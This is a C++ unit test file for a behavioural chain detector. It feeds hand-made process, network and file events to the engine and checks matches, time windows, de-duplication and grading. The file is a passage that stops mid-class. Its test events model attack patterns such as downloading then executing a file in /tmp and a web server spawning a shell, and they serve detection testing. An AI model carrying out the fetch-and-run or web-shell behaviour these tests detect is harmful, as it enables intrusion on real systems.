/*
 * Tests the chain engine by feeding it hand-made events and checking the matches returned, the
 * partials left and the messages logged. Small builders make the events, which run against the
 * library's CHAINS or tiny chains from one_step and two_step. A second part sends seeded random
 * streams through both the engine and ReferenceEngine, a plain restatement of the rules, and
 * run_differential demands equal matches and partials. Time comes from the events, not from a
 * clock, and state builds up inside an engine, so the order of ingest calls matters and a new
 * scenario gets a fresh engine.
 */
#include "chain_detector/engine.h"

#include <algorithm>
#include <cmath>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <random>
#include <sstream>
#include <stdexcept>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "base/log.h"
#include "base/pyjson.h"
#include "base/regex.h"
#include "chain_detector/chains.h"

namespace bastrel::detector {
namespace {

using Lineage = std::vector<std::int64_t>;

OSEventPtr make(OSEvent e) { return std::make_shared<const OSEvent>(std::move(e)); }

// The parent's name travels in extra under "parent_name", which is where parent_name_match looks;
// ppid stays unset. An empty lineage leaves the event related to others through its pid alone.
OSEventPtr spawn(double ts, std::int64_t pid, std::string name, std::string parent,
                 Lineage lineage = {}, std::string cmdline = {}) {
  return make(OSEvent{.event_type = EventType::PROCESS_SPAWN,
                      .timestamp = ts,
                      .pid = pid,
                      .process_name = std::move(name),
                      .process_cmdline = std::move(cmdline),
                      .lineage = std::move(lineage),
                      .extra = {{"parent_name", std::move(parent)}}});
}

// The port is fixed at 443 and the parent at bash, so a test that depends on either has to build
// its own event.
OSEventPtr connect(double ts, std::int64_t pid, std::string ip, Lineage lineage = {},
                   std::string name = "curl", std::optional<std::string> host = std::nullopt) {
  return make(OSEvent{.event_type = EventType::NETWORK_CONNECT,
                      .timestamp = ts,
                      .pid = pid,
                      .process_name = std::move(name),
                      .lineage = std::move(lineage),
                      .remote_ip = std::move(ip),
                      .remote_port = 443,
                      .dns_host = std::move(host),
                      .extra = {{"parent_name", "bash"}, {"socket_kind", "tcp"}}});
}

// Stands for a write seen without knowing the writer: pid 0, no process name and no lineage.
// Chains that continue with such an event therefore need must_be_same_lineage = false, and a chain
// that starts with one gets root pid 0.
OSEventPtr fs_write(double ts, std::string path) {
  return make(OSEvent{.event_type = EventType::FILE_WRITE,
                      .timestamp = ts,
                      .pid = 0,
                      .file_path = std::move(path),
                      .extra = {{"source", "fs_watcher"}}});
}

// The "exe" entry stays "/tmp/x" whatever path is passed, so path tests must rely on file_path.
OSEventPtr execute(double ts, std::int64_t pid, std::string path, Lineage lineage) {
  return make(OSEvent{.event_type = EventType::FILE_EXECUTE,
                      .timestamp = ts,
                      .pid = pid,
                      .process_name = "x",
                      .lineage = std::move(lineage),
                      .file_path = std::move(path),
                      .extra = {{"parent_name", "bash"}, {"exe", "/tmp/x"}}});
}

// Keeps order and duplicates, so comparing the result checks the sequence of completions and not
// just the set.
std::vector<std::string> ids(const std::vector<ChainMatch>& matches) {
  std::vector<std::string> out;
  for (const auto& m : matches) out.push_back(m.chain_id);
  return out;
}

// A two-step chain: a spawn of "a", then an event of `second` kind.
ChainDefinition two_step(ChainStep second, double window = 600.0,
                         std::string severity = SEVERITY_HIGH, std::string id = "two_step") {
  // The first step keeps the default lineage flag, which has no effect there because no earlier
  // event exists to compare with. The flag matters in `second`, where callers switch it off for
  // events that carry no lineage.
  return ChainDefinition(id, "Two step", "test chain", "trust_flow", severity,
                         {ChainStep{.event_type = EventType::PROCESS_SPAWN, .process_match = "^a$"},
                          std::move(second)},
                         ChainOptions{.time_window_seconds = window});
}

ChainDefinition one_step(std::string id = "one_step", std::string severity = SEVERITY_HIGH) {
  // With a single step and no repeat, the chain completes on the event that starts it and leaves
  // no partial behind. That makes it handy for testing grading and de-duplication alone.
  return ChainDefinition(id, "One step", "test chain", "capability_acquisition", severity,
                         {ChainStep{.event_type = EventType::PROCESS_SPAWN,
                                    .process_match = "^a$",
                                    .must_be_same_lineage = false}},
                         ChainOptions{.time_window_seconds = 5.0});
}

Classifier fixed_verdicts(std::vector<DefensiveVerdict> verdicts) {
  // The list and the counter are shared pointers, so copies of the returned classifier advance one
  // common sequence.
  auto state = std::make_shared<std::vector<DefensiveVerdict>>(std::move(verdicts));
  auto next = std::make_shared<std::size_t>(0);
  return [state, next](std::span<const OSEventPtr>) {
    // The last verdict repeats once the list is used up: with two verdicts, calls 0, 1, 2 give
    // entries 0, 1, 1. The list must not be empty, as size() - 1 would then wrap around.
    DefensiveVerdict v = (*state)[std::min(*next, state->size() - 1)];
    ++*next;
    DefensiveContext ctx;
    ctx.verdict = v;
    ctx.enforce_safe = v == DefensiveVerdict::PASS;
    if (v != DefensiveVerdict::PASS) ctx.signals = {"ancestor:git"};
    return ctx;
  };
}

// ---- The library's own scenarios -----------------------------------------------

TEST(ChainEngineTest, RespawnStormCompletesOncePerStartingSpawn) {
  ChainEngine engine(CHAINS);
  std::vector<ChainMatch> all;
  for (int pid = 201; pid <= 212; ++pid) {
    // Each spawn first counts towards the partials already open and then opens one of its own, so
    // overlapping runs of ten are followed in parallel.
    auto got = engine.ingest(spawn(500.0, pid, "nginx", "nginx", {100}));
    if (pid < 210) {
      EXPECT_TRUE(got.empty()) << pid;
    }
    for (auto& m : got) all.push_back(std::move(m));
  }
  // Ten spawns complete a run. Pid 210 closes the run begun by 201, 211 the one begun by 202 and
  // 212 the one begun by 203.
  ASSERT_EQ(all.size(), 3u);
  for (std::size_t i = 0; i < all.size(); ++i) {
    EXPECT_EQ(all[i].chain_id, "worker_respawn_storm");
    EXPECT_EQ(all[i].root_pid, 201 + static_cast<std::int64_t>(i));
    EXPECT_EQ(all[i].completed_at, 500.0);
    ASSERT_EQ(all[i].matched_events.size(), 10u);
    EXPECT_EQ(all[i].matched_events.front()->pid, 201 + static_cast<std::int64_t>(i));
    EXPECT_EQ(all[i].matched_events.back()->pid, 210 + static_cast<std::int64_t>(i));
  }
  // Twelve partials were opened and three completed, which leaves those begun by 204 to 212.
  EXPECT_EQ(engine.partial_count(), 9u);

  // The window is 60 s: still alive at exactly 560, gone just after.
  engine.ingest(fs_write(560.0, "/home/u/notes.txt"));
  EXPECT_EQ(engine.partial_count(), 9u);
  engine.ingest(fs_write(560.001, "/home/u/notes.txt"));
  EXPECT_EQ(engine.partial_count(), 0u);
}

TEST(ChainEngineTest, NineSpawnsGiveNoStorm) {
  ChainEngine engine(CHAINS);
  // Nine events are one short of a run. The term pid % 7 gives the times 505, 506, 500, 501 and so
  // on up to 506, so the clock also steps back once on the way.
  for (int pid = 201; pid <= 209; ++pid) {
    EXPECT_TRUE(engine.ingest(spawn(500.0 + pid % 7, pid, "nginx", "nginx", {100})).empty());
  }
}

// A shell (200, lineage [100]) runs a downloader (300) which connects out; a
// write to a drop directory follows; a process of the same family runs it.
struct DownloadCase {
  const char* name;
  std::vector<OSEventPtr> events;
  // Order counts: completions are listed as ingest returned them, and want_roots runs parallel to
  // this list.
  std::vector<std::string> want;
  std::vector<std::int64_t> want_roots;
};

TEST(ChainEngineTest, DownloadChainsAndTheirVariants) {
  // Pids 300 and 400 share these two ancestors, so they are family although neither descends from
  // the other.
  const Lineage child{200, 100};
  // Two chains differ in strictness: download_then_execute completes whatever file was written or
  // run, while download_write_delay_execute also depends on the delay and on the path. With two
  // connections of pid 300, the second pair of completions is held back because chain and root are
  // the same. With pids 300 and 301 the roots differ, so all four are returned, older partials
  // first.
  const std::vector<DownloadCase> cases = {
      {"connect, write, execute the same file",
       {connect(10.0, 300, "203.0.113.5", child), fs_write(12.5, "/tmp/x"),
        spawn(14.0, 400, "x", "bash", child), execute(14.0, 400, "/tmp/x", child)},
       {"download_then_execute", "download_write_delay_execute"},
       {300, 300}},
      {"write 60.5 s after the connection",
       {connect(10.0, 300, "203.0.113.5", child), fs_write(70.5, "/tmp/x"),
        execute(71.0, 400, "/tmp/x", child)},
       {"download_then_execute"},
       {300}},
      {"another file is executed",
       {connect(10.0, 300, "203.0.113.5", child), fs_write(12.5, "/tmp/x"),
        execute(14.0, 400, "/tmp/y", child)},
       {"download_then_execute"},
       {300}},
      {"the path differs in case",
       {connect(10.0, 300, "203.0.113.5", child), fs_write(12.5, "/tmp/x"),
        execute(14.0, 400, "/TMP/x", child)},
       {"download_then_execute"},
       {300}},
      {"the partial already took an earlier write",
       {connect(10.0, 300, "203.0.113.5", child), fs_write(11.0, "/tmp/a"),
        fs_write(12.0, "/tmp/b"), execute(14.0, 400, "/tmp/b", child)},
       {"download_then_execute"},
       {300}},
      {"two connections of one process",
       {connect(10.0, 300, "203.0.113.5", child), connect(11.0, 300, "203.0.113.5", child),
        fs_write(12.5, "/tmp/x"), execute(14.0, 400, "/tmp/x", child)},
       {"download_then_execute", "download_write_delay_execute"},
       {300, 300}},
      {"two connecting processes",
       {connect(10.0, 300, "203.0.113.5", child), connect(11.0, 301, "203.0.113.6", child),
        fs_write(12.5, "/tmp/x"), execute(14.0, 400, "/tmp/x", child)},
       {"download_then_execute", "download_write_delay_execute", "download_then_execute",
        "download_write_delay_execute"},
       {300, 300, 301, 301}},
      {"an unrelated process executes the file",
       {connect(10.0, 300, "203.0.113.5", child), fs_write(12.5, "/tmp/x"),
        execute(14.0, 900, "/tmp/x", {800, 700})},
       {},
       {}},
      {"the connection is internal",
       {connect(10.0, 300, "10.1.2.3", child), fs_write(12.5, "/tmp/x"),
        execute(14.0, 400, "/tmp/x", child)},
       {},
       {}},
  };
  for (const DownloadCase& c : cases) {
    SCOPED_TRACE(c.name);
    // The whole library is loaded, so an unexpected match of some other chain would fail the case
    // as well. A new engine per case keeps the emit record of one case from holding back matches
    // of the next.
    ChainEngine engine(CHAINS);
    std::vector<ChainMatch> got;
    for (const auto& e : c.events) {
      // The loop keeps the returned vector alive while it runs, so its matches can be moved out.
      for (auto& m : engine.ingest(e)) got.push_back(std::move(m));
    }
    EXPECT_EQ(ids(got), c.want);
    std::vector<std::int64_t> roots;
    for (const auto& m : got) roots.push_back(m.root_pid);
    EXPECT_EQ(roots, c.want_roots);
  }
}

TEST(ChainEngineTest, CriticalMatchesCarryThePrecursorsOfThirtySeconds) {
  const Lineage child{200, 100};
  ChainEngine engine(CHAINS);
  // The connection at 10.0 will start the partials, which puts the span of precursors from -20.0
  // up to but not including 10.0. This write falls five seconds too early.
  engine.ingest(fs_write(-25.0, "/home/u/a.txt"));
  engine.ingest(fs_write(-20.0, "/home/u/b.txt"));
  engine.ingest(fs_write(9.5, "/home/u/c.txt"));
  engine.ingest(spawn(10.0, 300, "curl", "bash", child));
  engine.ingest(connect(10.0, 300, "203.0.113.5", child));
  engine.ingest(fs_write(12.5, "/tmp/x"));
  auto got = engine.ingest(execute(14.0, 400, "/tmp/x", child));
  ASSERT_EQ(got.size(), 2u);
  for (const auto& m : got) {
    SCOPED_TRACE(m.chain_id);
    std::vector<double> times;
    for (const auto& e : m.precursor_events) times.push_back(e->timestamp);
    // The write at -20.0 sits on the inclusive lower bound. The spawn of curl has the same time as
    // the partial's start and is left out, as is the later write at 12.5.
    EXPECT_EQ(times, (std::vector<double>{-20.0, 9.5}));
    ASSERT_TRUE(m.defensive_context);
    EXPECT_EQ(m.defensive_context->verdict, DefensiveVerdict::PASS);
    EXPECT_EQ(m.severity, "critical");
  }

  // A one-step critical chain: events of the same poll are not precursors.
  ChainEngine shell(CHAINS);
  shell.ingest(fs_write(70.0, "/home/u/a.txt"));
  shell.ingest(spawn(100.0, 500, "nginx", "systemd", {1}));
  auto web = shell.ingest(spawn(100.0, 501, "bash", "nginx", {500}));
  ASSERT_EQ(ids(web), std::vector<std::string>{"web_server_spawns_shell"});
  // The write at 70.0 is exactly 30 s old and counts; the nginx spawn bears the same time as the
  // completing event and does not.
  ASSERT_EQ(web[0].precursor_events.size(), 1u);
  EXPECT_EQ(web[0].precursor_events[0]->timestamp, 70.0);

  // Chains of other severities carry none.
  ChainEngine tok(CHAINS);
  tok.ingest(fs_write(99.0, "/home/u/a.txt"));
  // The write one second earlier would be inside the span, so an empty list shows that the
  // severity decided.
  auto t = tok.ingest(connect(100.0, 7, "10.0.0.1", {}, "tokenizer"));
  ASSERT_EQ(ids(t), std::vector<std::string>{"tokenizer_outbound_network"});
  EXPECT_TRUE(t[0].precursor_events.empty());
}

// ---- Windows and delays -----------------------------------------------------------

TEST(ChainEngineTest, WindowAndDelayBoundsAreInclusive) {
  struct Case {
    const char* name;
    double window;
    double min_delay;
    double max_delay;
    double first;
    double second;
    bool completes;
  };
  // In a two-step chain the window and the delay are measured from the same event. Each row
  // therefore sets the limit it is not testing wide enough to stay out of the way: the first two
  // allow a delay of 600 s against a window of 120 s, the others a window of 600 s against a
  // maximum delay of 60 s.
  const Case cases[] = {
      {"exactly at the window", 120.0, 0.0, 600.0, 0.0, 120.0, true},
      {"just past the window", 120.0, 0.0, 600.0, 0.0, 120.001, false},
      {"zero delay", 600.0, 0.0, 60.0, 5.0, 5.0, true},
      {"delay at the maximum", 600.0, 0.0, 60.0, 5.0, 65.0, true},
      {"delay just past the maximum", 600.0, 0.0, 60.0, 5.0, 65.001, false},
      {"negative delay", 600.0, 0.0, 60.0, 5.0, 4.999, false},
      {"delay at the minimum", 600.0, 10.0, 60.0, 5.0, 15.0, true},
      {"delay under the minimum", 600.0, 10.0, 60.0, 5.0, 14.999, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    ChainEngine engine({two_step(ChainStep{.event_type = EventType::FILE_WRITE,
                                           .min_delay_seconds = c.min_delay,
                                           .max_delay_seconds = c.max_delay,
                                           .must_be_same_lineage = false},
                                 c.window)});
    engine.ingest(spawn(c.first, 10, "a", "bash"));
    EXPECT_EQ(engine.ingest(fs_write(c.second, "/tmp/f")).size(), c.completes ? 1u : 0u);
  }
}

TEST(ChainEngineTest, ExpiryIsLazyAndFinal) {
  ChainEngine engine({two_step(
      ChainStep{.event_type = EventType::FILE_WRITE, .must_be_same_lineage = false}, 100.0)});
  engine.ingest(spawn(0.0, 10, "a", "bash"));
  EXPECT_EQ(engine.partial_count(), 1u);
  // Any later event of any kind discards it, and an event that arrives late
  // afterwards cannot revive it.
  engine.ingest(connect(200.0, 11, "203.0.113.9"));
  EXPECT_EQ(engine.partial_count(), 0u);
  // At 50.0 the write is within 100 s of the start at 0.0, so it would have completed the chain
  // had the partial not been discarded at 200.0.
  EXPECT_TRUE(engine.ingest(fs_write(50.0, "/tmp/f")).empty());
}

TEST(ChainEngineTest, PivotsCountMatchedEventsAndRepeats) {
  // Step 0 repeats twice, so the write of step 1 is matched event 2 and the
  // execution must name its path; lineage is pinned to the first spawn.
  ChainDefinition chain(
      "pivot", "Pivot", "test chain", "provenance", SEVERITY_HIGH,
      {ChainStep{.event_type = EventType::PROCESS_SPAWN,
                 .process_match = "^a$",
                 .must_be_same_lineage = false,
                 .min_repeat_count = 2},
       ChainStep{.event_type = EventType::FILE_WRITE, .must_be_same_lineage = false},
       ChainStep{.event_type = EventType::FILE_EXECUTE,
                 .path_must_match_step = 2,
                 .lineage_must_match_step = 0}});
  struct Case {
    const char* name;
    std::string exec_path;
    Lineage exec_lineage;
    std::size_t want;
  };
  // The first spawn is pid 10 and the second pid 11. A lineage of {11} is related to the event
  // matched last among the spawns but not to event 0, so it shows that the pivot, and not some
  // later event, is consulted.
  const Case cases[] = {
      {"same path, child of the first spawn", "/tmp/p", {10, 1}, 1},
      {"same path, family of the second spawn only", "/tmp/p", {11}, 0},
      {"other path", "/tmp/q", {10, 1}, 0},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    ChainEngine engine({chain});
    engine.ingest(spawn(1.0, 10, "a", "bash", {1}));
    engine.ingest(spawn(2.0, 11, "a", "bash", {}));
    // The partial of the first spawn has taken both spawns as events 0 and 1, so this write
    // becomes event 2. Had the pivot counted steps instead, index 2 would mean the execution
    // itself.
    engine.ingest(fs_write(3.0, "/tmp/p"));
    auto got = engine.ingest(execute(4.0, 12, c.exec_path, c.exec_lineage));
    // The second spawn also started a partial, still counting.
    EXPECT_EQ(got.size(), c.want);
  }

  // A pivot index beyond the matched events, or onto an event without a
  // path, never holds.
  for (int index : {5, -1, 0}) {
    SCOPED_TRACE(index);
    ChainEngine engine({two_step(ChainStep{.event_type = EventType::FILE_WRITE,
                                           .path_must_match_step = index,
                                           .must_be_same_lineage = false})});
    engine.ingest(spawn(1.0, 10, "a", "bash"));
    // An empty path does not count as equal to a missing one; a pivot needs a non-empty path on
    // the earlier event.
    EXPECT_TRUE(engine.ingest(fs_write(2.0, "")).empty());
    EXPECT_TRUE(engine.ingest(fs_write(3.0, "/tmp/p")).empty());
    // An event that fails a step leaves the partial waiting rather than ending it.
    EXPECT_EQ(engine.partial_count(), 1u);
  }
}

TEST(ChainEngineTest, StepDefaultsRequireSameLineage) {
  ChainEngine engine({two_step(ChainStep{.event_type = EventType::NETWORK_CONNECT})});
  engine.ingest(spawn(1.0, 10, "a", "bash", {5}));
  // Lineage {6} shares nothing with pid 10 or its ancestor 5. The partial survives this miss and
  // is completed by the next connection, which has ancestor 5.
  EXPECT_TRUE(engine.ingest(connect(2.0, 20, "203.0.113.1", {6})).empty());
  EXPECT_EQ(engine.ingest(connect(3.0, 21, "203.0.113.1", {5})).size(), 1u);
}

// ---- Grading and de-duplication -----------------------------------------------

TEST(ChainEngineTest, DeduplicatesPerChainAndRootForTheWindow) {
  ChainEngine engine({one_step()});
  EXPECT_EQ(engine.ingest(spawn(0.0, 42, "a", "b")).size(), 1u);
  // Another root pid means another key, so the completion for 42 five seconds earlier does not
  // hold this one back.
  EXPECT_EQ(engine.ingest(spawn(5.0, 43, "a", "b")).size(), 1u);
  EXPECT_TRUE(engine.ingest(spawn(1799.9, 42, "a", "b")).empty());
  // The bound is exclusive: 1800.0 - 0.0 equals the window and is returned, while 1799.9 was still
  // held back.
  EXPECT_EQ(engine.ingest(spawn(1800.0, 42, "a", "b")).size(), 1u);
  // The window counts from the last return, not from the held-back completion.
  EXPECT_TRUE(engine.ingest(spawn(3599.0, 42, "a", "b")).empty());
  // Counting from the last return at 1800.0 gives exactly 1800 s. Had the completion at 3599.0
  // renewed the entry, just one second would have passed and nothing would come back.
  EXPECT_EQ(engine.ingest(spawn(3600.0, 42, "a", "b")).size(), 1u);
}

TEST(ChainEngineTest, FilesystemWatcherRootsShareOneKey) {
  ChainEngine engine(CHAINS);
  auto first = engine.ingest(fs_write(10.0, "/tmp/model.pt"));
  ASSERT_EQ(ids(first), std::vector<std::string>{"checkpoint_dropped_in_temp"});
  EXPECT_EQ(first[0].root_pid, 0);
  // A different file in a different directory still yields chain checkpoint_dropped_in_temp with
  // root 0, so the first match holds it back until 1800 s after 10.0.
  EXPECT_TRUE(engine.ingest(fs_write(20.0, "/var/tmp/other.safetensors")).empty());
  EXPECT_EQ(engine.ingest(fs_write(1810.0, "/var/tmp/other.safetensors")).size(), 1u);
}

TEST(ChainEngineTest, GradingDecidesWhatIsReturnedAndRecorded) {
  using V = DefensiveVerdict;
  struct Case {
    const char* name;
    std::vector<V> verdicts;
    std::vector<std::size_t> want_sizes;  // per completion, 1 s apart
  };
  const Case cases[] = {
      {"hard suppress leaves no record", {V::HARD_SUPPRESS, V::PASS}, {0, 1}},
      {"soft suppress is returned and recorded", {V::SOFT_SUPPRESS, V::PASS}, {1, 0}},
      {"pass is returned and recorded", {V::PASS, V::PASS}, {1, 0}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    ChainEngine engine({one_step()}, EngineOptions{.classifier = fixed_verdicts(c.verdicts)});
    for (std::size_t i = 0; i < c.want_sizes.size(); ++i) {
      // The same pid one second later falls well inside the de-duplication window, so the size of
      // the second result reveals whether the first completion was recorded. A hard-suppressed one
      // was not, hence {0, 1}; a soft-suppressed one was, hence {1, 0}.
      auto got = engine.ingest(spawn(10.0 + static_cast<double>(i), 42, "a", "b"));
      ASSERT_EQ(got.size(), c.want_sizes[i]) << i;
      if (!got.empty()) {
        ASSERT_TRUE(got[0].defensive_context);
        EXPECT_EQ(got[0].defensive_context->verdict, c.verdicts[i]);
        EXPECT_EQ(got[0].defensive_context->enforce_safe, c.verdicts[i] == V::PASS);
      }
    }
  }
}

TEST(ChainEngineTest, SuppressedGradingsAreLogged) {
  // The capture has to exist before the engine ingests anything, or the messages would be missed.
  base::LogCapture capture;
  ChainEngine engine({one_step("one"), one_step("two")},
                     EngineOptions{.classifier = [](std::span<const OSEventPtr>) {
                       // Both chains complete on the one spawn and are graded in library order, so
                       // "one" gets the even call and the hard verdict, "two" the odd call and the
                       // soft one. The counter is static, and two gradings per run keep it in step
                       // if the test is repeated.
                       static int n = 0;
                       DefensiveContext ctx;
                       ctx.verdict = (n++ % 2 == 0) ? DefensiveVerdict::HARD_SUPPRESS
                                                    : DefensiveVerdict::SOFT_SUPPRESS;
                       ctx.enforce_safe = false;
                       ctx.signals = {"strong_ancestor:pip", "path:/home/u/it's"};
                       return ctx;
                     }});
  engine.ingest(spawn(1.0, 42, "a", "b"));
  const auto messages = capture.messages("INFO");
  ASSERT_EQ(messages.size(), 2u);
  // Signals are printed the way Python prints a list of strings: single quotes as a rule, double
  // quotes around a string that contains an apostrophe.
  EXPECT_EQ(messages[0],
            "chain HARD_SUPPRESSED chain=one root_pid=42 signals=['strong_ancestor:pip', "
            "\"path:/home/u/it's\"]");
  EXPECT_EQ(messages[1],
            "chain SOFT_SUPPRESSED (alert only, enforce-unsafe) chain=two root_pid=42 "
            "signals=['strong_ancestor:pip', \"path:/home/u/it's\"]");
}

TEST(ChainEngineTest, FailingClassifierGradesPass) {
  base::LogCapture capture;
  ChainEngine engine(
      {one_step()},
      EngineOptions{.classifier = [](std::span<const OSEventPtr>) -> DefensiveContext {
        throw std::runtime_error("table missing");
      }});
  auto got = engine.ingest(spawn(1.0, 42, "a", "b"));
  ASSERT_EQ(got.size(), 1u);
  ASSERT_TRUE(got[0].defensive_context);
  // A throwing classifier must not cost the match. It is returned with a plain PASS, no signals
  // and enforce_safe set, and the exception text goes into one warning.
  EXPECT_EQ(*got[0].defensive_context, (DefensiveContext{DefensiveVerdict::PASS, {}, true}));
  EXPECT_EQ(capture.messages("WARNING"),
            std::vector<std::string>{"defensive_context.classify failed: table missing"});
}

TEST(ChainEngineTest, EmitRecordIsPrunedFromAThousandEntries) {
  for (std::size_t entries : {999u, 1000u}) {
    SCOPED_TRACE(entries);
    ChainEngine engine({one_step()});
    for (std::size_t i = 0; i < entries; ++i) {
      // One entry sits exactly at the bound of the later prune and stays.
      const double ts = i == 0 ? 3200.0 : 100.0;
      // Every spawn has its own pid and thus its own key, so none is held back and each adds one
      // entry. The first is stamped 3200.0 and the rest 100.0; the step back in time does no harm,
      // as one-step chains keep no partials.
      ASSERT_EQ(engine.ingest(spawn(ts, 1000 + static_cast<std::int64_t>(i), "a", "b")).size(), 1u);
    }
    ASSERT_EQ(engine.emit_record_size(), entries);
    // The write matches no chain here but still triggers the pruning. Its cutoff is 5000 - 1800 =
    // 3200: the entries of 100.0 go, and the entry of exactly 3200.0 remains. With 999 entries the
    // pruning does not run at all.
    engine.ingest(fs_write(5000.0, "/home/u/a.txt"));
    EXPECT_EQ(engine.emit_record_size(), entries == 999 ? 999u : 1u);
    // A late completion for a pruned key is returned again; while the entry
    // is kept it is held back.
    EXPECT_EQ(engine.ingest(spawn(150.0, 1001, "a", "b")).size(), entries == 999 ? 0u : 1u);
  }
}

// ---- Ordering -----------------------------------------------------------------------

TEST(ChainEngineTest, CompletionsComeOldestPartialFirstThenOneStepChains) {
  // Two chains whose partials complete on the same event, started in the
  // opposite order of the library, and a one-step chain on that event.
  auto second_step = ChainStep{.event_type = EventType::FILE_WRITE, .must_be_same_lineage = false};
  // A "late" partial will be started between two "early" ones, so neither library order nor
  // grouping by chain can produce the expected sequence by accident.
  ChainDefinition late(
      "late", "Late", "d", "trust_flow", SEVERITY_HIGH,
      {ChainStep{.event_type = EventType::PROCESS_SPAWN, .process_match = "^b$"}, second_step});
  ChainDefinition early(
      "early", "Early", "d", "trust_flow", SEVERITY_HIGH,
      {ChainStep{.event_type = EventType::PROCESS_SPAWN, .process_match = "^a$"}, second_step});
  ChainDefinition write("write", "Write", "d", "trust_flow", SEVERITY_HIGH,
                        {ChainStep{.event_type = EventType::FILE_WRITE}});
  ChainEngine engine({write, late, early});
  engine.ingest(spawn(1.0, 10, "a", "x"));
  engine.ingest(spawn(2.0, 11, "b", "x"));
  engine.ingest(spawn(3.0, 12, "a", "x"));
  auto got = engine.ingest(fs_write(4.0, "/tmp/f"));
  // The partials started at 1.0, 2.0 and 3.0 complete in that order. "write" stands first in the
  // library yet comes last, because new starts are handled after the existing partials.
  EXPECT_EQ(ids(got), (std::vector<std::string>{"early", "late", "early", "write"}));
  std::vector<std::int64_t> roots;
  for (const auto& m : got) roots.push_back(m.root_pid);
  EXPECT_EQ(roots, (std::vector<std::int64_t>{10, 11, 12, 0}));
}

// ---- The limit on live partials ---------------------------------------------------

TEST(ChainEngineTest, PartialLimitGivesUpTheOldest) {
  base::LogCapture capture;
  ChainEngine engine(
      {two_step(ChainStep{.event_type = EventType::FILE_WRITE, .must_be_same_lineage = false})},
      EngineOptions{.max_partials_per_chain = 3});
  // Pids 10 to 14 arrive at 1.0 to 5.0. The fourth spawn pushes out pid 10 and the fifth pushes
  // out pid 11, which leaves three partials and two dropped.
  for (int i = 0; i < 5; ++i) engine.ingest(spawn(1.0 + i, 10 + i, "a", "x"));
  EXPECT_EQ(engine.partial_count(), 3u);
  EXPECT_EQ(engine.dropped_partials(), 2u);
  std::vector<std::int64_t> left;
  for (const auto& p : engine.partials()) left.push_back(p.matched_events[0]->pid);
  EXPECT_EQ(left, (std::vector<std::int64_t>{12, 13, 14}));
  // One warning per minute of event time.
  EXPECT_EQ(capture.messages("WARNING").size(), 1u);
  // This drop comes 59 s after the logged one and stays silent; the next, at 64.0, is exactly 60 s
  // after it and logs again.
  engine.ingest(spawn(63.0, 20, "a", "x"));
  EXPECT_EQ(capture.messages("WARNING").size(), 1u);
  engine.ingest(spawn(64.0, 21, "a", "x"));
  EXPECT_EQ(capture.messages("WARNING").size(), 2u);
  EXPECT_EQ(engine.dropped_partials(), 4u);
  EXPECT_NE(capture.messages("WARNING")[0].find("two_step"), std::string::npos);
  // The partials left still complete.
  EXPECT_EQ(engine.ingest(fs_write(65.0, "/tmp/f")).size(), 3u);
}

TEST(ChainEngineTest, DefaultLimitKeepsTenThousandPartialsPerChain) {
  ChainEngine engine(
      {two_step(ChainStep{.event_type = EventType::FILE_WRITE, .must_be_same_lineage = false})});
  // The spawns span 1.0 to 100.99, inside the default window of 600 s, so none expires while the
  // limit is being filled.
  for (int i = 0; i < 10000; ++i) engine.ingest(spawn(1.0 + i * 0.01, 10 + i, "a", "x"));
  EXPECT_EQ(engine.partial_count(), 10000u);
  EXPECT_EQ(engine.dropped_partials(), 0u);
  // At 200.0 the oldest partial is 199 s old and still valid, so the count can stay at 10000 only
  // because the limit dropped one.
  engine.ingest(spawn(200.0, 5, "a", "x"));
  EXPECT_EQ(engine.partial_count(), 10000u);
  EXPECT_EQ(engine.dropped_partials(), 1u);
}

// ---- Construction -----------------------------------------------------------------

TEST(ChainEngineTest, InvalidPatternsAreRejectedWhenBuilt) {
  auto bad = two_step(ChainStep{.event_type = EventType::FILE_WRITE,
                                .extra_match = std::map<std::string, std::string>{{"k", "(open"}}},
                      600.0, SEVERITY_HIGH, "broken_chain");
  try {
    ChainEngine engine({bad});
    // Reached only if the constructor accepts the chain. Since the pattern is checked there, no
    // event has to arrive before the mistake shows.
    FAIL() << "no error";
  } catch (const std::invalid_argument& e) {
    const std::string what = e.what();
    EXPECT_NE(what.find("broken_chain"), std::string::npos) << what;
    // Steps are counted from 0, so the second step is reported as step 1.
    EXPECT_NE(what.find("step 1"), std::string::npos) << what;
    EXPECT_NE(what.find("(open"), std::string::npos) << what;
  }
}

TEST(ChainEngineTest, MatchRecordForm) {
  ChainMatch m;
  m.chain_id = "c";
  m.chain_name = "C";
  m.description = "d";
  m.physics_violation = "provenance";
  m.severity = "high";
  m.completed_at = 12.5;
  m.root_pid = 7;
  m.matched_events = {fs_write(12.5, "/tmp/f")};
  // The comparison is on the exact text, so it fixes the order of the keys and the spacing as
  // well. Fields without a value appear as null instead of being left out, while empty lists
  // appear as [].
  EXPECT_EQ(base::py_dumps(m.to_dict()),
            "{\"chain_id\": \"c\", \"chain_name\": \"C\", \"description\": \"d\", "
            "\"physics_violation\": \"provenance\", \"severity\": \"high\", \"completed_at\": "
            "12.5, \"root_pid\": 7, \"matched_events\": [{\"event_type\": \"FILE_WRITE\", "
            "\"timestamp\": 12.5, \"pid\": 0, \"ppid\": null, \"process_name\": \"\", "
            "\"process_cmdline\": \"\", \"lineage\": [], \"file_path\": \"/tmp/f\", "
            "\"remote_ip\": null, \"remote_port\": null, \"dns_host\": null, \"extra\": "
            "{\"source\": \"fs_watcher\"}}], \"defensive_context\": null, "
            "\"precursor_events\": []}");
  m.defensive_context = DefensiveContext{DefensiveVerdict::SOFT_SUPPRESS, {"path:/x"}, false};
  EXPECT_EQ(
      base::py_dumps(m.to_dict()["defensive_context"]),
      "{\"verdict\": \"SOFT_SUPPRESS\", \"signals\": [\"path:/x\"], \"enforce_safe\": false}");
}

// ---- Against a literal implementation on generated streams ----------------------

// The matching rules written out one partial at a time, without any index.
class ReferenceEngine {
 public:
  // Partials point into chains_, so the vector must not be changed once events have been taken in.
  ReferenceEngine(std::vector<ChainDefinition> chains, double dedup_window)
      : chains_(std::move(chains)), dedup_window_(dedup_window) {}

  // Open partials are advanced first and new ones are started afterwards. With the order reversed,
  // the event that starts a partial could at once count as its second event too.
  std::vector<ChainMatch> ingest(const OSEventPtr& e) {
    buffer_.append(e);
    std::vector<ChainMatch> out;
    std::vector<P> kept;
